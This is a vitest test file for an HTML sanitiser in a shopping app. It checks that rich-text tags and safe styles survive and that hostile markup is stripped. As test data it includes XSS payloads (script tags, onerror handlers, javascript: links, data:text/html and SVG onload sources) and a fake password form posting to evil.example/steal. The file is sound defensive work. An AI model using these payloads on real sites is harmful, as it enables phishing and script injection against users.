// @vitest-environment jsdom
// DOMPurify does not support happy-dom (it lets markup through there); the sanitiser is tried in jsdom.
import { describe, expect, it } from 'vitest'
import { outsideLink, safeHtml } from './safeHtml'

/**
 * Parses the sanitised text back into elements, so the tests look at what a page would hold and
 * not at the exact spelling of the markup.
 */
function dom(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = safeHtml(html)
  return box
}

describe('safeHtml', () => {
  it('keeps what a rich text is made of', () => {
    const html =
      '<h3>发货说明</h3><p>满<strong>150</strong>元<em>包邮</em></p><ul><li>一</li></ul><ol><li>二</li></ol>' +
      '<table><thead><tr><th>地区</th></tr></thead><tbody><tr><td colspan="2">偏远</td></tr></tbody></table>' +
      '<img src="/morvane/file/a.png" alt="图" width="100"><p style="color: red; text-align: center">注意</p>'
    const box = dom(html)
    // `querySelectorAll` lists elements in document order, so this one comparison catches a tag
    // that was dropped, added or moved.
    expect([...box.querySelectorAll('*')].map((e) => e.tagName.toLowerCase())).toEqual([
      'h3', 'p', 'strong', 'em', 'ul', 'li', 'ol', 'li', 'table', 'thead', 'tr', 'th', 'tbody', 'tr', 'td', 'img', 'p',
    ])
    expect(box.querySelector('td')?.getAttribute('colspan')).toBe('2')
    expect(box.querySelector('img')?.getAttribute('src')).toBe('/morvane/file/a.png')
    // Allowed declarations must come through with their text unchanged, separators included.
    expect(box.querySelector('p[style]')?.getAttribute('style')).toBe('color: red; text-align: center')
  })

  // The last column is a selector list, and one match for any part of it fails the case. It names
  // only what has to go: in the script case the picture itself may stay as long as its `onerror`
  // is gone, and in the class case so may the `div`.
  it.each([
    [
      'a form asking for the password',
      '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>登录</button></form>',
      'form, input, button',
    ],
    ['a style sheet restyling the app', '<p>x</p><style>body{display:none}</style>', 'style'],
    ['a style sheet by link', '<link rel="stylesheet" href="https://evil.example/a.css"><p>x</p>', 'link'],
    ['a frame', '<iframe src="https://evil.example/"></iframe>', 'iframe'],
    ['a text field', '<textarea>x</textarea><select><option>1</option></select>', 'textarea, select, option'],
    ['a picture in SVG', '<svg><image href="https://evil.example/t.gif"/></svg>', 'svg, image'],
    ['a script', '<script>window.hacked=1</script><img src="x" onerror="window.hacked=1">', 'script, [onerror]'],
    ['an app class', '<div class="van-overlay" id="app">x</div>', '[class], [id]'],
  ])('drops %s', (_label, html, gone) => {
    expect(dom(html).querySelector(gone)).toBeNull()
  })

  // The last column is the whole style text left over, so a declaration that wrongly survives
  // fails the case just as a lost one does. In the first row position, top, left and z-index go
  // while both 100% sizes stay; null means that no style attribute is left at all.
  it.each([
    ['a full-screen fixed overlay', 'position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 9999', 'width: 100%; height: 100%'],
    ['a size of the screen', 'width: 100vw; height: 100vh; color: red', 'color: red'],
    ['a negative margin pulling it over the page', 'margin-top: -400px; font-size: 14px', 'font-size: 14px'],
    ['an outside picture', 'background: url(https://evil.example/t.gif); background-image: url(x)', null],
    ['a transform', 'transform: translateY(-100%); inset: 0', null],
    ['the app\'s variables', '--van-primary-color: red; color: var(--qor-main)', null],
    ['a rule that overrides the app', 'color: red !important', null],
  ])('an inline style loses %s', (_label, style, kept) => {
    expect(dom(`<div style="${style}">x</div>`).querySelector('div')?.getAttribute('style') ?? null).toBe(kept)
  })

  // Only absolute http and https addresses are kept; a path within the site such as
  // "/privacyPolicy" loses its href like the other schemes do.
  it.each([
    ['https://shop.example/a?b=1', 'https://shop.example/a?b=1'],
    ['http://shop.example/', 'http://shop.example/'],
    ['javascript:alert(1)', null],
    ['mailto:a@b.c', null],
    ['/privacyPolicy', null],
    ['', null],
  ])('a link to %s keeps %s', (href, kept) => {
    const a = dom(`<a href="${href}" target="_top" rel="opener">链接</a>`).querySelector('a')
    // A refused address costs the link its href, not its text, so the sentence around it still
    // reads in full.
    expect(a?.textContent).toBe('链接')
    expect(a?.getAttribute('href') ?? null).toBe(kept)
    expect(a?.hasAttribute('target')).toBe(false)
    // `outsideLink` gets the raw address and must reach the same verdict as the sanitiser; a
    // change to the accepted schemes has to keep the two in step.
    expect(outsideLink(href)).toBe(kept)
  })

  // A data address is judged by its media type: PNG passes, while HTML and SVG, which can carry
  // script, lose their `src`.
  it.each([
    ['data:image/png;base64,iVBORw0KGgo=', true],
    ['https://file.example/a.png', true],
    ['data:text/html,<script>1</script>', false],
    ['data:image/svg+xml,<svg onload="1"/>', false],
  ])('a picture at %s keeps it: %s', (src, kept) => {
    expect(dom(`<img src="${src}">`).querySelector('img')?.hasAttribute('src')).toBe(kept)
  })
})
